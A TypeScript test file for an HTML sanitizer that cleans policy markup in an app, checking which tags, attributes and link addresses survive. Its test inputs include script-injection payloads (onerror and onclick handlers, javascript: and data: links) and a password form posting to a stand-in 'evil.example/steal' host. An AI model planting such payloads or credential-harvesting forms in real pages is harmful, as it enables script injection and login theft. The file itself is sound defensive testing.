/*
 * Pins down what survives the cleaning of policy markup: plain text structure passes unchanged,
 * while active, styling and form markup goes. Most cases compare the cleaned string exactly. The
 * link cases go through `parsed` instead, which loads the cleaned markup into a detached element
 * so attributes can be read one by one.
 */
import { describe, expect, it } from "vitest";
import { sanitizePolicyMarkup } from "./policy_markup";

function parsed(markup: string): HTMLElement {
  const host = document.createElement("div");
  host.innerHTML = sanitizePolicyMarkup(markup);
  return host;
}

describe("sanitizePolicyMarkup", () => {
  it("keeps headings, paragraphs, lists, tables and emphasis", () => {
    // The `tbody` is written out because an HTML parser inserts a missing one, and the exact
    // comparison would then fail.
    const markup = "<h2>Delivery</h2><p>Meals come <b>daily</b>, <em>fresh</em>.</p><ul><li>one</li></ul><table><tbody><tr><td>KWD</td></tr></tbody></table>";
    expect(sanitizePolicyMarkup(markup)).toBe(markup);
  });

  // Dropping a tag can still keep its text: the form leaves "xSign in" from its textarea and
  // button, whereas style and script lose their content too. A link with a refused address stays
  // as a bare `<a>`, without `target` or `rel`.
  it.each([
    ["a style sheet that restyles the app", "<style>ion-app{display:none}</style><p>Terms</p>", "<p>Terms</p>"],
    ["a password form", '<form action="https://evil.example/steal"><input type="password" name="p"><textarea>x</textarea><button>Sign in</button></form>', "xSign in"],
    ["inline styles, classes and ids", '<p style="position:fixed;inset:0" class="ion-page" id="root">Terms</p>', "<p>Terms</p>"],
    ["scripts and handlers", '<p onclick="alert(1)">a</p><script>alert(2)</script><img src="x" onerror="alert(3)">', "<p>a</p>"],
    ["frames and objects", '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">', ""],
    ["a script address", '<a href="javascript:alert(1)">x</a>', "<a>x</a>"],
    ["a data address", '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>', "<a>x</a>"],
    ["an address inside the app", '<a href="/?preview=gender">x</a>', "<a>x</a>"],
  ])("removes %s", (_case, markup, clean) => {
    expect(sanitizePolicyMarkup(markup)).toBe(clean);
  });

  // `target` and `rel` are not in the allowed attributes; the hook adds them after that check, and
  // only while an `href` remains.
  it.each([
    ["https://zestora.example/terms"],
    ["http://zestora.example/terms"],
    ["mailto:care@zestora.example"],
    ["tel:+96550001234"],
  ])("keeps a link to %s, opened outside the app", (href) => {
    const link = parsed(`<a href="${href}">contact</a>`).querySelector("a");
    expect(link?.getAttribute("href")).toBe(href);
    expect(link?.getAttribute("target")).toBe("_blank");
    expect(link?.getAttribute("rel")).toBe("noopener noreferrer");
  });
});
